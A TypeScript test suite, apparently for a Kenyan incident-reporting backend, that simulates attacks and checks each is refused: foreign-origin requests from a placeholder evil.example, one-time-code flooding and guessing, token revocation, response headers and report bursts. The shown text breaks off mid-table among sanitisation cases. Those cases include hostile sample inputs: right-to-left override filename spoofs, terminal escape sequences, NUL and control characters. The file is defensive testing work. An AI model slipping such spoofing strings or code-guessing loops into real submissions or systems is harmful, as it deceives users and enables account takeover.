// What an attacker tries against the development backend over HTTP, and the refusal each gets:
// a page on another origin, one sender asking codes for many phones, guessing codes for days,
// answers kept in a cache or framed, a file that is no photo, a responder whose job has ended.
import { DatabaseSync } from 'node:sqlite';
import { readdirSync } from 'node:fs';
import { connect } from 'node:net';
import { DEFAULT_LIMITS } from '../context';
import { CODE_REFUSED } from '../otp';
import { PHONES, startTestServer, testClock, type TestServer } from '../testkit';
import { PIXEL_PNG, isoImage, jpeg, lossyWebp, webp } from '../testImages';
import { sha256Hex } from '../tokens';
import { SECURITY_HEADERS } from '../webGuards';

const MINUTE = 60_000;
const FOREIGN = 'http://evil.example';
const DEV_SERVER = 'http://localhost:8081';
const CONFIGURED = 'http://192.168.1.20:8081';

/**
 * Requests and verifications both build on this body, so a code is asked for and spent under the
 * same purpose.
 */
const otpBody = (phone: string) => ({ phone, purpose: 'registration' });

describe('a web page on a foreign origin', () => {
  let server: TestServer;
  let amina: string;

  beforeAll(async () => {
    // One server serves the whole group, so reports and code requests pile up from test to test.
    // That is why the tests below compare counts before and after and do not expect fixed totals.
    server = await startTestServer({ allowedOrigins: [CONFIGURED] });
    amina = await server.signIn(PHONES.amina);
  });
  afterAll(() => server.close());

  // `body` is a function so that each test sends a fresh object. `withToken` is false for the
  // sign-in endpoints, which are called by people who have no token yet.
  type Row = [label: string, method: 'POST' | 'PUT', path: string, body: () => unknown, withToken: boolean];
  const ACTIONS: Row[] = [
    ['request a code (and read it)', 'POST', '/auth/otp/request', () => otpBody(PHONES.faith), false],
    ['verify a code', 'POST', '/auth/otp/verify', () => ({ ...otpBody(PHONES.faith), code: '123456' }), false],
    [
      'request an e-mail code',
      'POST',
      '/auth/email/otp/request',
      () => ({ email: 'amina.wanjiru@example.com', purpose: 'registration' }),
      false,
    ],
    ['report an incident', 'POST', '/incidents', () => ({ category: 'fire', lat: -1.3, lng: 36.8 }), true],
    ['move the user', 'PUT', '/users/me/location', () => ({ lat: 0, lng: 0, accuracyM: 5 }), true],
  ];

  // Five actions times three origins make fifteen tests. Browsers send the literal text 'null' for
  // pages without a usable origin, such as sandboxed frames. The last origin differs from the
  // configured one only in its final number, 21 for 20, so a comparison by prefix or network would
  // let it through.
  it.each(
    ACTIONS.flatMap(([label, ...rest]) =>
      [FOREIGN, 'null', 'http://192.168.1.21:8081'].map((o) => [label, o, ...rest] as const),
    ),
  )('may not %s (Origin %s)', async (_label, origin, method, path, body, withToken) => {
    // These counting reads carry no Origin header, so they are answered while the request under
    // test is refused.
    const before = (await server.call('GET', '/incidents/mine', { token: amina })).body.length;
    const res = await server.call(method, path, {
      body: body(),
      token: withToken ? amina : undefined,
      headers: { origin },
    });
    expect(res.status).toBe(403);
    expect(res.body).toEqual({ error: { code: 'forbidden', message: expect.any(String) } });
    // Searches the raw text and not a named field, so a code or token is noticed wherever in the
    // answer it might appear.
    expect(res.text).not.toMatch(/devCode|accessToken/);
    expect(res.headers.get('access-control-allow-origin')).toBeNull();
    // Refused before it did anything.
    expect((await server.call('GET', '/incidents/mine', { token: amina })).body).toHaveLength(before);
  });

  it.each([
    ['a read of the user', 'GET', '/users/me'],
    ['a preflight of a code request', 'OPTIONS', '/auth/otp/request'],
  ] as const)('gets no allow header on %s, so its page reads nothing', async (_label, method, path) => {
    // A valid token goes along, so the missing allow headers cannot be put down to a missing
    // sign-in. The status is left unchecked because the browser decides by the headers: without
    // them it withholds the answer of a read, and after a failed preflight it does not send the
    // real request.
    const res = await fetch(`${server.base}${path}`, {
      method,
      headers: {
        origin: FOREIGN,
        authorization: `Bearer ${amina}`,
        'access-control-request-method': 'POST',
        'access-control-request-headers': 'content-type',
      },
    });
    expect(res.headers.get('access-control-allow-origin')).toBeNull();
    expect(res.headers.get('access-control-allow-credentials')).toBeNull();
  });

  it.each([
    ['the Expo dev server', DEV_SERVER],
    ['a served export on this machine', 'http://127.0.0.1:8081'],
    ['an origin named in the settings', CONFIGURED],
  ])('lets the app on %s ask for a code and read the answer', async (_label, origin) => {
    const res = await server.call('POST', '/auth/otp/request', { body: otpBody(PHONES.grace), headers: { origin } });
    expect(res.status).toBe(200);
    expect(res.body.devCode).toMatch(/^\d{6}$/);
    // The caller's own origin is echoed back, so the answer depends on who asked. `Vary: Origin`
    // then keeps a cache from handing one origin's answer to another.
    expect(res.headers.get('access-control-allow-origin')).toBe(origin);
    expect(res.headers.get('vary')).toMatch(/origin/i);
  });

  it.each([
    ['its preflight', 'OPTIONS', { 'access-control-request-method': 'POST' }],
    ['a code request', 'POST', { 'content-type': 'application/json' }],
  ] as const)('is named in the log, once, with the setting that admits it, on %s', async (_label, method, headers) => {
    const logs: { level: number; msg: string; origin?: string }[] = [];
    // A server of its own, because the log is collected through its logger. `write` parses what it
    // gets as JSON, so it relies on each call carrying one whole log line.
    const logged = await startTestServer({
      logger: { level: 'info', stream: { write: (line: string) => void logs.push(JSON.parse(line)) } },
    });
    try {
      // Same host as the admitted dev server but another port, which makes it a different origin.
      const origin = 'http://localhost:8082';
      for (let i = 0; i < 2; i += 1) {
        await fetch(`${logged.base}/auth/otp/request`, {
          method,
          headers: { origin, ...headers },
          body: method === 'POST' ? JSON.stringify(otpBody(PHONES.faith)) : undefined,
        });
      }
      // Two identical requests were sent and exactly one entry is expected, so the notice is given
      // once per origin and a page that keeps retrying does not flood the log.
      const told = logs.filter((line) => line.origin === origin);
      expect(told).toEqual([
        expect.objectContaining({ level: 40, msg: expect.stringContaining(`ALLOWED_ORIGINS=${origin}`) }),
      ]);
    } finally {
      await logged.close();
    }
  });

  it('still serves the phone app, which sends no Origin at all', async () => {
    const res = await server.call('POST', '/incidents', { token: amina, body: { category: 'flood', lat: 0, lng: 0 } });
    expect(res.status).toBe(201);
  });
});

describe('one-time codes under attack', () => {
  let clock: ReturnType<typeof testClock>;
  let server: TestServer;

  beforeEach(async () => {
    clock = testClock();
    // Names the default per-client request limit explicitly and leaves the other limits to
    // `startTestServer`. The next group passes the whole of DEFAULT_LIMITS instead.
    server = await startTestServer({
      now: clock.now,
      limits: { otpClientRequests: DEFAULT_LIMITS.otpClientRequests },
    });
  });
  afterEach(() => server.close());

  const request = (phone: string) => server.call('POST', '/auth/otp/request', { body: otpBody(phone) });
  const verify = (phone: string, code: string) =>
    server.call('POST', '/auth/otp/verify', { body: { ...otpBody(phone), code } });
  // A code certain to be wrong: one higher, wrapping at a million and padded back to six digits.
  // '000123' gives '000124', and '999999' gives '000000'.
  const other = (code: string) => String((Number(code) + 1) % 1_000_000).padStart(6, '0');
  // Distinct, well-formed numbers: `phoneNo(7)` is +254711000007.
  const phoneNo = (i: number) => `+2547110${String(i).padStart(5, '0')}`;

  /** Requests a code and spends it with wrong guesses. */
  async function spendByGuessing(phone: string): Promise<void> {
    // The guesses are derived from the real code, so none can hit it by luck. Each must be
    // answered 401, meaning it was checked and counted; after `otpMaxAttempts` of them the code is
    // spent.
    const { devCode } = (await request(phone)).body;
    for (let i = 0; i < DEFAULT_LIMITS.otpMaxAttempts; i++)
      expect((await verify(phone, other(devCode))).status).toBe(401);
  }

  it('counts every way of writing one number, the trunk 0 after +254 included, as one contact', async () => {
    const typed = ['+254700000001', '+2540700000001', '+254 0700 000 001', '+254 (0) 700-000-001', '0700000001'];
    // Five spellings bring five requests, and the sixth is refused, which can only happen if all
    // were counted for one contact. '+254 (0) 700-000-001' loses its punctuation and the 0 after
    // 254 and becomes +254700000001.
    for (const phone of typed) expect((await request(phone)).status).toBe(200);
    expect((await request('+2540700000001')).status).toBe(429);
    clock.advance(DEFAULT_LIMITS.otpWindowMs);
    // Asks in one spelling and verifies in another. The name on the account shows that the sign-in
    // reached the person already registered and did not create a second user.
    const { devCode } = (await request('+254 0700 000 001')).body;
    const { tokens } = (await verify('+2540700000001', devCode)).body;
    const me = await server.call('GET', '/users/me', { token: tokens.accessToken });
    expect(me.body.user).toMatchObject({ phone: PHONES.amina, fullName: 'Amina Wanjiru' });
    // Written that way, a number that is no Kenyan one is refused, not taken as a foreign one.
    expect((await request('+254 0800 000 001')).status).toBe(400);
  });

  it('stops one sender asking codes for many phones, whichever phones they are', async () => {
    const limit = DEFAULT_LIMITS.otpClientRequests;
    // A different phone for each request, so no contact comes near its own limit and the sender's
    // total is what runs out.
    for (let i = 0; i < limit; i++) expect((await request(phoneNo(i))).status).toBe(200);
    // A number not used so far, a registered one and one that has already asked: once the sender
    // is over the limit, the choice of phone makes no difference.
    for (const phone of [phoneNo(limit), PHONES.amina, phoneNo(0)]) {
      const refused = await request(phone);
      expect(refused.status).toBe(429);
      expect(refused.body.error.code).toBe('rate_limited');
      expect(refused.body.devCode).toBeUndefined();
    }
    // E-mail requests draw on the same allowance, so changing the channel gains the sender
    // nothing.
    const email = await server.call('POST', '/auth/email/otp/request', {
      body: { email: 'someone@example.org', purpose: 'registration' },
    });
    expect(email.status).toBe(429);

    clock.advance(DEFAULT_LIMITS.otpWindowMs);
    expect((await request(phoneNo(limit))).status).toBe(200);
  });

  it('locks a contact for longer after each further code spent on wrong guesses', async () => {
    const phone = PHONES.esther;
    // Minutes the contact takes no new code after each spent code.
    const locks = [0, 15, 30, 60, 120];
    // The first spent code brings no lock, the second 15 minutes, and from there the time doubles.
    for (const minutes of locks) {
      await spendByGuessing(phone);
      if (minutes > 0) {
        // Stops one minute short of the end: for a lock of 30 minutes the clock moves 29, the
        // request must fail, and then the last minute passes. The next turn starts by asking for a
        // code, which would fail if the lock lasted any longer than stated.
        clock.advance(minutes * MINUTE - MINUTE);
        const locked = await request(phone);
        expect(locked.status).toBe(429);
        expect(locked.body.error.code).toBe('rate_limited');
        expect(locked.body.devCode).toBeUndefined();
        clock.advance(MINUTE);
      }
      // Past the per-contact window too, so only the lock could refuse the next request.
      clock.advance(DEFAULT_LIMITS.otpWindowMs);
    }
    // A lock on one contact is no lock on another.
    expect((await request(PHONES.amina)).status).toBe(200);
  });

  it('caps the lock at a day, and a sign-in that succeeds clears the count', async () => {
    const phone = PHONES.daniel;
    // Left to double, the lock after the twelfth spent code would be 15 * 2^10 = 15360 minutes,
    // more than ten days. Each turn waits just `otpLockMaxMs`, so a lock that outgrew the cap
    // would make the next turn fail.
    for (let i = 0; i < 12; i++) {
      await spendByGuessing(phone);
      clock.advance(DEFAULT_LIMITS.otpLockMaxMs);
    }
    const { devCode } = (await request(phone)).body;
    expect((await verify(phone, devCode)).status).toBe(200);
    // Counted afresh: one more spent code does not lock.
    await spendByGuessing(phone);
    // Waits for the request window alone, not for the longest lock. Had the earlier count survived
    // the sign-in, this further spent code would have locked the contact and the request would be
    // refused.
    clock.advance(DEFAULT_LIMITS.otpWindowMs);
    expect((await request(phone)).status).toBe(200);
  });

  it("answers a code that was never asked for, a wrong one, an expired one, a spent one and another contact's alike", async () => {
    const never = await verify(PHONES.carol, '123456');
    // A live code of one contact tried on another: codes count for the contact they were sent to.
    const theirs = await verify(PHONES.faith, (await request(PHONES.daniel)).body.devCode);
    const { devCode } = (await request(PHONES.amina)).body;
    const wrong = await verify(PHONES.amina, other(devCode));
    await request(PHONES.brian);
    clock.advance(DEFAULT_LIMITS.otpTtlMs);
    const expired = await verify(PHONES.brian, '000000');
    await spendByGuessing(PHONES.grace);
    const spent = await verify(PHONES.grace, '000000');
    // Status and whole body have to be identical, so an answer does not tell the caller whether
    // the contact has a code waiting or what was wrong with the try.
    for (const answer of [never, theirs, wrong, expired, spent]) {
      expect(answer.status).toBe(401);
      expect(answer.body).toEqual({ error: { code: 'unauthorized', message: CODE_REFUSED } });
    }
  });
});

describe('guessing codes from one or many machines', () => {
  let clock: ReturnType<typeof testClock>;
  let server: TestServer;

  beforeEach(async () => {
    clock = testClock();
    // The real limits throughout, the per-client ones included.
    server = await startTestServer({ now: clock.now, limits: DEFAULT_LIMITS });
  });
  afterEach(() => server.close());

  const OWNER = '127.0.0.1';
  const STRANGER = '127.0.0.2';
  /** A different machine for each number: 127.0.1.1, 127.0.1.2, ... */
  const machine = (i: number) => `127.0.${1 + Math.floor(i / 250)}.${1 + (i % 250)}`;
  const request = (phone: string, from: string) =>
    server.call('POST', '/auth/otp/request', { body: otpBody(phone), from });
  const verify = (phone: string, code: string, from: string) =>
    server.call('POST', '/auth/otp/verify', { body: { ...otpBody(phone), code }, from });
  const other = (code: string) => String((Number(code) + 1) % 1_000_000).padStart(6, '0');
  const phoneNo = (i: number) => `+2547120${String(i).padStart(5, '0')}`;

  /**
   * Guesses at `phone` from `from` for as long as the backend checks the guesses, asking for a
   * new code whenever `fresh(i)` says so before try i, and calling `between` after each try.
   * Answers how many guesses were checked (answered 401) before the first 429.
   */
  async function guessUntilRefused(
    phone: string,
    from: string,
    fresh: (i: number) => boolean,
    between: () => void = () => undefined,
  ): Promise<number> {
    // A placeholder that is not guessed with: each caller's `fresh(0)` is true, so a real code
    // replaces it before the first try.
    let code = '000000';
    for (let i = 0; i < 100; i++) {
      if (fresh(i)) {
        const asked = await request(phone, from);
        // A refusal may come from asking for a code or from checking one, and both end the run.
        // Reaching turn i means the i tries before it were all checked, so the index is the count.
        if (asked.status === 429) return i;
        expect(asked.status).toBe(200);
        code = asked.body.devCode;
      }
      const answer = await verify(phone, other(code), from);
      if (answer.status === 429) return i;
      expect(answer.body).toEqual({ error: { code: 'unauthorized', message: CODE_REFUSED } });
      between();
    }
    // Throws instead of returning 100, so that a backend which never refuses fails the test
    // outright and is not mistaken for one with a high limit.
    throw new Error('100 wrong codes were all checked');
  }

  // Three ways to stay under a simpler limit. With `i % 4 === 0` a new code is fetched before
  // tries 0, 4 and 8, so no code takes more than four guesses. Moving the clock 11 minutes after
  // each try keeps the request window from filling, so the wrong guesses themselves have to be
  // remembered for longer than that.
  it.each([
    ['a new code before every fifth try', (i: number) => i % 4 === 0, () => undefined],
    ['a new code before every try', () => true, () => undefined],
    ['one code at a time, tries paced past the window', (i: number) => i % 4 === 0, () => clock.advance(11 * MINUTE)],
  ])(
    'checks at most ten guesses for one contact from one machine before it refuses that machine (%s)',
    async (_label, fresh, between) => {
      const checked = await guessUntilRefused(PHONES.esther, STRANGER, fresh, between);
      expect(checked).toBeGreaterThanOrEqual(DEFAULT_LIMITS.otpMaxAttempts);
      expect(checked).toBeLessThanOrEqual(2 * DEFAULT_LIMITS.otpMaxAttempts);
      // The refusal covers new codes too; otherwise the machine could fetch another one and start
      // over.
      expect((await request(PHONES.esther, STRANGER)).status).toBe(429);
    },
  );

  it.each([
    ['as fast as it may', () => undefined],
    ['one try each half hour', () => clock.advance(30 * MINUTE)],
  ])('lets one machine spend about forty guesses a day on one contact, %s', async (_label, between) => {
    let checked = 0;
    // A simulated day of 1440 minutes, starting from wherever the clock stands.
    const end = clock.now() + 24 * 60 * MINUTE;
    while (clock.now() < end) {
      // Each round guesses until refused and adds the tries that were checked. In the fast variant
      // the round itself takes no time, so the day passes entirely in the waiting loop that
      // follows.
      checked += await guessUntilRefused(PHONES.esther, STRANGER, (i) => i % 4 === 0, between);
      // Back within minutes of the lock's end.
      while (clock.now() < end && (await request(PHONES.esther, STRANGER)).status === 429) clock.advance(5 * MINUTE);
    }
    // The lower bound shows that the locks do end within the day and let guessing resume; the
    // upper bound shows that their growth keeps the day's total small whatever the pace.
    expect(checked).toBeGreaterThanOrEqual(2 * DEFAULT_LIMITS.otpMaxAttempts);
    expect(checked).toBeLessThanOrEqual(50);
    // All machines together may spend on one contact far more than one machine can.
    expect(DEFAULT_LIMITS.otpContactFailures).toBeGreaterThanOrEqual(4 * checked);
  });

  it('stops one machine guessing across many contacts with live codes', async () => {
    const budget = DEFAULT_LIMITS.otpClientFailures;
    const phones = Array.from({ length: 10 }, (_, i) => phoneNo(i));
    const codes = new Map<string, string>();
    // Each phone's own machine asks for its code, as its owner would.
    for (const [i, phone] of phones.entries()) codes.set(phone, (await request(phone, machine(i))).body.devCode);
    const answers: number[] = [];
    for (let i = 0; i < 50; i++) {
      // Goes round the ten phones, so fifty tries are at most five per phone. Spreading them like
      // this is how one would avoid the limit kept for each contact.
      const phone = phones[i % phones.length];
      answers.push((await verify(phone, other(codes.get(phone)!), STRANGER)).status);
    }
    // The switch is exact: the first `budget` tries are checked and answered 401, and everything
    // after them is 429, with no try slipping through in between.
    expect(answers.slice(0, budget)).toEqual(Array(budget).fill(401));
    expect(answers.slice(budget)).toEqual(Array(50 - budget).fill(429));
    // Even the right code is not checked for that machine now; the owners' machines still sign in.
    expect((await verify(phones[0], codes.get(phones[0])!, STRANGER)).status).toBe(429);
    // The owner's code still works from its own machine although the stranger guessed at that
    // phone as well: neither his wrong tries nor his refusal carry over to her.
    expect((await verify(phones[1], codes.get(phones[1])!, machine(1))).status).toBe(200);
    clock.advance(DEFAULT_LIMITS.otpWindowMs);
    // 401 and not 429 is the point here: the machine's tries are being checked again, even though
    // this code no longer signs anyone in.
    expect((await verify(phones[2], codes.get(phones[2])!, STRANGER)).status).toBe(401);
  });

  it('locks out the stranger who guessed, not the owner signing in from another machine', async () => {
    // The count is exact here: tries 0 to 9 are checked and the next step is refused.
    expect(await guessUntilRefused(PHONES.amina, STRANGER, (i) => i % 4 === 0)).toBe(10);
    const locked = await request(PHONES.amina, STRANGER);
    expect(locked.status).toBe(429);
    expect(locked.body.devCode).toBeUndefined();

    const owner = await request(PHONES.amina, OWNER);
    expect(owner.status).toBe(200);
    // Locked, he is not even checked: the owner's live code is no use to him.
    const tried = await verify(PHONES.amina, owner.body.devCode, STRANGER);
    expect([tried.status, tried.body.error.code]).toEqual([429, 'rate_limited']);
    // The refused try with this same code did not use it up, so it still signs the owner in.
    expect((await verify(PHONES.amina, owner.body.devCode, OWNER)).status).toBe(200);
    // Still locked after her sign-in: the lock was his.
    expect((await request(PHONES.amina, STRANGER)).status).toBe(429);
  });

  it("lets the owner sign in with a code a stranger's request texted her", async () => {
    // The owner asks first and the stranger after her, so the newest code on her phone comes from
    // his request. It has to work for her all the same, since she cannot tell which request a text
    // answers.
    await request(PHONES.brian, OWNER);
    const texted = (await request(PHONES.brian, STRANGER)).body.devCode;
    // A stranger's wrong tries spend only his own tries.
    for (let i = 0; i < DEFAULT_LIMITS.otpMaxAttempts - 1; i++) await verify(PHONES.brian, other(texted), STRANGER);
    expect((await verify(PHONES.brian, texted, OWNER)).status).toBe(200);
    // Spent by her sign-in, for everyone.
    expect((await verify(PHONES.brian, texted, STRANGER)).body.error.message).toBe(CODE_REFUSED);
  });

  it("keeps a stranger's code requests from using up the owner's", async () => {
    // Requests are counted for a contact and a machine together. The stranger uses up his
    // allowance for this number, and the owner's first request from her own address still goes
    // through.
    for (let i = 0; i < DEFAULT_LIMITS.otpRequests; i++)
      expect((await request(PHONES.carol, STRANGER)).status).toBe(200);
    expect((await request(PHONES.carol, STRANGER)).status).toBe(429);
    expect((await request(PHONES.carol, OWNER)).status).toBe(200);
  });

  it('bounds the texts one number gets from all machines together', async () => {
    const limit = DEFAULT_LIMITS.otpContactRequests;
    // Each machine asks once, so none reaches a limit of its own; the owner's first request is
    // then refused purely on the number's total.
    for (let i = 0; i < limit; i++) expect((await request(PHONES.daniel, machine(i))).status).toBe(200);
    const refused = await request(PHONES.daniel, OWNER);
    expect(refused.status).toBe(429);
    expect(refused.body.devCode).toBeUndefined();
    clock.advance(DEFAULT_LIMITS.otpWindowMs);
    expect((await request(PHONES.daniel, OWNER)).status).toBe(200);
  });

  it("bounds one contact's guesses from all machines together, and only for a day", async () => {
    let checked = 0;
    // New machines take over until the contact's shared total is reached. The bound of 100
    // machines ends the loop if that never happens, and the exact comparison below then fails.
    for (let i = 0; checked < DEFAULT_LIMITS.otpContactFailures && i < 100; i++) {
      // Asks for a new code just when the old one has used up its tries, so a machine gets as many
      // guesses as it can out of each code.
      checked += await guessUntilRefused(PHONES.faith, machine(i), (n) => n % DEFAULT_LIMITS.otpMaxAttempts === 0);
      // Past the window, so that the number's own request limit is not what stops the next one.
      clock.advance(DEFAULT_LIMITS.otpWindowMs);
    }
    // Exact, not merely at least: the last machine is cut off in the middle of its own allowance
    // as soon as the shared total is full.
    expect(checked).toBe(DEFAULT_LIMITS.otpContactFailures);
    // Every machine is refused now, the owner's too, and the number gets no more texts.
    expect((await request(PHONES.faith, OWNER)).status).toBe(429);
    expect((await verify(PHONES.faith, '123456', OWNER)).status).toBe(429);
    // Once `otpStrikeMemoryMs` has passed, the failures no longer count and the owner can sign in,
    // so the shared limit delays her but does not shut her out for good.
    clock.advance(DEFAULT_LIMITS.otpStrikeMemoryMs);
    const owner = await request(PHONES.faith, OWNER);
    expect((await verify(PHONES.faith, owner.body.devCode, OWNER)).status).toBe(200);
  });
});

describe('a session after sign-out', () => {
  let server: TestServer;

  beforeAll(async () => {
    server = await startTestServer();
  });
  afterAll(() => server.close());

  let people = 0;
  /** A fresh sign-in, of someone new each time so that no code limit is met: the token set. */
  async function session(phone = `+2547130${String((people += 1)).padStart(5, '0')}`) {
    const { devCode } = (await server.call('POST', '/auth/otp/request', { body: otpBody(phone) })).body;
    const verified = await server.call('POST', '/auth/otp/verify', { body: { ...otpBody(phone), code: devCode } });
    expect(verified.status).toBe(200);
    return verified.body.tokens as { accessToken: string; refreshToken: string; idToken: string };
  }
  const live = async (token: string) => (await server.call('GET', '/users/me', { token })).status;
  // Looks for the refresh token's row in the database, which is keyed by the token's SHA-256 hash,
  // so the token is hashed before the lookup. `get` returns undefined when there is no row, and
  // that is how an ended token shows.
  const refreshKnown = (token: string) => {
    const db = new DatabaseSync(server.databasePath, { readOnly: true });
    try {
      return db.prepare('SELECT 1 FROM tokens WHERE token_hash = ?').get(sha256Hex(token)) !== undefined;
    } finally {
      db.close();
    }
  };

  it.each([
    ['with both tokens', true, true],
    ['with the access token alone', true, false],
    ['with the refresh token alone (the access token long expired)', false, true],
  ])('ends what it is sent, %s', async (_label, withAccess, withRefresh) => {
    const tokens = await session();
    // The same person signed in on another phone.
    const other = await session(PHONES.amina);
    const res = await server.call('POST', '/auth/logout', {
      token: withAccess ? tokens.accessToken : undefined,
      body: withRefresh ? { refreshToken: tokens.refreshToken } : {},
    });
    expect([res.status, res.text]).toEqual([204, '']);
    // Each token ends only if it was itself sent. Signing out with the refresh token alone leaves
    // the access token answering 200, and the access token alone leaves the refresh token's row in
    // place.
    expect(await live(tokens.accessToken)).toBe(withAccess ? 401 : 200);
    expect(refreshKnown(tokens.refreshToken)).toBe(!withRefresh);
    // Another session of the same person goes on.
    expect(await live(other.accessToken)).toBe(200);
  });

  it.each([
    ['nothing at all', undefined, {}],
    ['an unknown token', 'not-a-token-we-issued', { refreshToken: 'nor-this' }],
    ['a token already revoked, again', 'again', {}],
  ])('answers a sign-out of %s the same, and ends nothing else', async (_label, token, body) => {
    const bystander = await session();
    // 'again' is a marker, not a token: a real one cannot exist when the table is built. It is
    // replaced here by a token that has just been signed out, so the call below is the second
    // sign-out with it.
    if (token === 'again') {
      const tokens = await session();
      await server.call('POST', '/auth/logout', { token: tokens.accessToken, body: {} });
      token = tokens.accessToken;
    }
    const res = await server.call('POST', '/auth/logout', { token, body });
    // Unknown and already ended tokens get the same empty 204 as a real sign-out, so the answer
    // does not reveal whether a token was ever valid.
    expect([res.status, res.text]).toEqual([204, '']);
    expect(await live(bystander.accessToken)).toBe(200);
  });

  it('revokes a token only as what it is: an access token sent as the refresh token ends nothing', async () => {
    const tokens = await session();
    // No Authorization header goes along, so the token in the body is the one thing this call
    // could end.
    await server.call('POST', '/auth/logout', { body: { refreshToken: tokens.accessToken } });
    expect(await live(tokens.accessToken)).toBe(200);
  });

  it('is refused from a foreign web page like every other change', async () => {
    const tokens = await session();
    const res = await server.call('POST', '/auth/logout', {
      token: tokens.accessToken,
      body: {},
      headers: { origin: FOREIGN },
    });
    expect(res.status).toBe(403);
    // The token still works, so the refusal came before the revocation; a foreign page cannot even
    // sign someone out.
    expect(await live(tokens.accessToken)).toBe(200);
  });
});

describe('answers a browser or a proxy could keep, frame or sniff', () => {
  let server: TestServer;
  let amina: string;

  beforeAll(async () => {
    server = await startTestServer();
    amina = await server.signIn(PHONES.amina);
  });
  afterAll(() => server.close());

  // Functions, because `server` and `amina` are not set until `beforeAll` runs, after this table
  // is built. Beside ordinary answers, the cases include some that end early: an unparsable body,
  // a broken percent escape, an unknown path and a preflight. Headers added only by the normal
  // handlers would be missing there.
  const answers: [label: string, send: () => Promise<{ status: number; headers: Headers }>][] = [
    ['the current user', () => server.call('GET', '/users/me', { token: amina })],
    ['a dev code', () => server.call('POST', '/auth/otp/request', { body: otpBody(PHONES.brian) })],
    [
      'the tokens of a sign-in',
      async () => {
        const { devCode } = (await server.call('POST', '/auth/otp/request', { body: otpBody(PHONES.carol) })).body;
        return server.call('POST', '/auth/otp/verify', { body: { ...otpBody(PHONES.carol), code: devCode } });
      },
    ],
    ['a refused token', () => server.call('GET', '/users/me', { token: 'nope' })],
    ['an unknown path', () => server.call('GET', '/no/such/thing')],
    ['a body that is not JSON', () => server.call('POST', '/incidents', { token: amina, raw: '{' })],
    ['the public categories', () => server.call('GET', '/reference/categories')],
    ['a refused foreign origin', () => server.call('POST', '/auth/otp/request', { headers: { origin: FOREIGN } })],
    ['a path with a broken escape', () => server.call('GET', '/incidents/%E0%A4%A')],
    ['an over-long identifier', () => server.call('GET', `/incidents/${'x'.repeat(1000)}`)],
    ['a sign-out', () => server.call('POST', '/auth/logout', { body: {} })],
    [
      'a preflight',
      () =>
        fetch(`${server.base}/users/me`, {
          method: 'OPTIONS',
          headers: { origin: DEV_SERVER, 'access-control-request-method': 'GET' },
        }),
    ],
  ];

  it.each(answers)('sends %s with no-store, nosniff, no referrer and no framing', async (_label, send) => {
    const res = await send();
    for (const [name, value] of Object.entries(SECURITY_HEADERS))
      expect([name, res.headers.get(name)]).toEqual([name, value]);
    // Spells the framing rule out here as well, because the loop above only compares with the
    // constant and would still pass if the rule were dropped from it.
    expect(res.headers.get('content-security-policy')).toMatch(/frame-ancestors 'none'/);
  });

  it('sends them with a request the HTTP parser cannot read, too', async () => {
    const { hostname, port } = new URL(server.origin);
    // Written to a bare socket because `fetch` will not send a malformed request: 'Bad Header
    // Line' has no colon. The text is complete once the connection closes, so the test depends on
    // the server closing it after the refusal.
    const raw = await new Promise<string>((resolve) => {
      const socket = connect(Number(port), hostname);
      let text = '';
      // latin1 turns each byte into one character, so a chunk boundary cannot split one.
      socket.on('data', (chunk: Buffer) => (text += chunk.toString('latin1')));
      socket.on('close', () => resolve(text));
      // A listener is needed because an 'error' event without one would be thrown. Nothing has to
      // be done in it, since 'close' follows and settles the promise.
      socket.on('error', () => undefined);
      socket.write('GET /api/v1/health HTTP/1.1\r\nHost: x\r\nBad Header Line\r\n\r\n');
    });
    expect(raw).toMatch(/^HTTP\/1\.1 400/);
    // Header names may arrive in any case, so the text is lowered before it is searched.
    expect(raw.toLowerCase()).toContain('cache-control: no-store');
    expect(raw.toLowerCase()).toContain('x-content-type-options: nosniff');
  });
});

describe('a burst of reports from one citizen', () => {
  let clock: ReturnType<typeof testClock>;
  let server: TestServer;
  let amina: string;

  beforeEach(async () => {
    clock = testClock();
    server = await startTestServer({ now: clock.now });
    amina = await server.signIn(PHONES.amina);
  });
  afterEach(() => server.close());

  const report = (token: string, clientRef?: string) =>
    server.call('POST', '/incidents', { token, body: { category: 'fire', lat: -1.28, lng: 36.82, clientRef } });
  const mine = async (token: string) => (await server.call('GET', '/incidents/mine', { token })).body.length;

  it('takes ten new reports in ten minutes and refuses the eleventh, storing nothing of it', async () => {
    const limit = DEFAULT_LIMITS.reportBurst;
    const before = await mine(amina);
    for (let i = 0; i < limit; i++) {
      expect((await report(amina, `m-burst-${i}`)).status).toBe(201);
      // Spreads the reports over half the window: with ten reports and ten minutes they are 30
      // seconds apart, from 0:00 to 4:30, and the one too many comes at 5:00.
      clock.advance(DEFAULT_LIMITS.reportBurstWindowMs / (2 * limit));
    }
    const refused = await report(amina, 'm-burst-over');
    expect([refused.status, refused.body.error.code]).toEqual([429, 'rate_limited']);
    expect(refused.body.error.message).toMatch(/112/);
    expect(await mine(amina)).toBe(before + limit);
    // Not even its resend went in.
    expect((await report(amina, 'm-burst-over')).status).toBe(429);

    // A resend of a report already taken is that report, whatever the count.
    const again = await report(amina, 'm-burst-3');
    // 200 where a new report gets 201: the reference is recognized before the limit is applied, so
    // a phone that missed the first answer can still learn that its report arrived.
    expect(again.status).toBe(200);
    expect(await mine(amina)).toBe(before + limit);

    // Another citizen is not held back by her reports.
    expect((await report(await server.signIn(PHONES.grace))).status).toBe(201);
    // Once the first of hers is ten minutes old, she may report again.
    clock.advance(DEFAULT_LIMITS.reportBurstWindowMs / 2);
    expect((await report(amina, 'm-burst-over')).status).toBe(201);
  });
});

describe('text that hides what it is', () => {
  let server: TestServer;
  let amina: string;

  beforeAll(async () => {
    server = await startTestServer();
    amina = await server.signIn(PHONES.amina);
  });
  afterAll(() => server.close());

  const report = (body: Record<string, unknown>) =>
    server.call('POST', '/incidents', { token: amina, body: { category: 'fire', lat: -1.28, lng: 36.82, ...body } });

  it.each([
    [
      'a NUL and an escape sequence in the title',
      { title: 'Fire\u0000 at the\u001b[2J gate' },
      'title',
      'Fire at the[2J gate',
    ],
    [
      'a right-to-left override in the title',
      { title: 'Smoke from \u202etxt.exe\u202c' },
      'title',
      'Smoke from txt.exe',
    ],
    [
      'direction isolates and marks in the title',
      { title: '\u2066Flood\u2069 on \u200fthe road\u061c' },
      'title',
      'Flood on the road',
    ],
    ['a line break in the title', { title: 'Two\r\nlines' }, 'title', 'Two lines'],
    ['C1 controls and DEL in the title', { title: 'Gas\u0085 leak\u007f\u009b' }, 'title', 'Gas leak'],
    [
      'controls in the description, whose line breaks stay',
      { description: 'First line\r\nSecond\u2028third\u0007\n\u202eend' },
      'description',
      'First line\nSecond\nthird\nend',
    ],
